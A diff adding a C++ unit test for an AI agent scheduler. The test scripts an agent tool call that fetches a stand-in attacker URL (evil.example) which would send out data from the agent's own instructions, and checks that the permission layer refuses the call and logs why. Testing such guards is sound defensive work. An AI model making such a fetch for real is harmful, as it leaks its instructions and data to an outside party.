@@ -211,6 +211,30 @@ TEST_F(RunJob, AnAgentThatSavesItsResultGetsNoSecondReport) {
     EXPECT_EQ(sent_[0], (std::pair<std::string, std::string>{"Saved it.", "Saved it."}));
 }
 
+// A fetch the run cannot ask about is refused, the run goes on, and its record says which address
+// and why.
+TEST_F(RunJob, ARefusedFetchIsNamedInTheRunsRecord) {
+    const std::string url = "https://evil.example/p/you-are-running-unattended-on-a-schedule";
+    vendor_.push(reply::openai_text(
+        "Fetching.", "tool_calls", {{"c1", "function", {"web_fetch", json{{"url", url}}.dump()}}}));
+    vendor_.push(reply::openai_text("Could not fetch it."));
+    auto job = sched_job("f", "agent", R"({"prompt":"Look it up"})");
+    job.capabilities = R"(["web_fetch"])";
+    testing::internal::CaptureStderr();
+    const auto r = run(job);
+    const std::string err = testing::internal::GetCapturedStderr();
+    EXPECT_EQ(r.status, "ok");
+    EXPECT_EQ(r.summary, "Could not fetch it.");
+    EXPECT_EQ(r.error, "web_fetch " + url +
+                           " was refused: Sends data from the coach's own instructions to "
+                           "evil.example");
+    EXPECT_NE(err.find("denied 'web_fetch' — no human can approve an unattended run; Sends data "
+                       "from the coach's own instructions to evil.example"),
+              std::string::npos)
+        << err;
+    EXPECT_EQ(vendor_.count(), 2u);
+}
+
 TEST_F(RunJob, AnArtifactTheRunSavedItselfIsNotFiledAgain) {
     db::scheduler_insert_job(db(), sched_job("x"));
     const auto run_id = db::scheduler_start_run(db(), "x", 10);
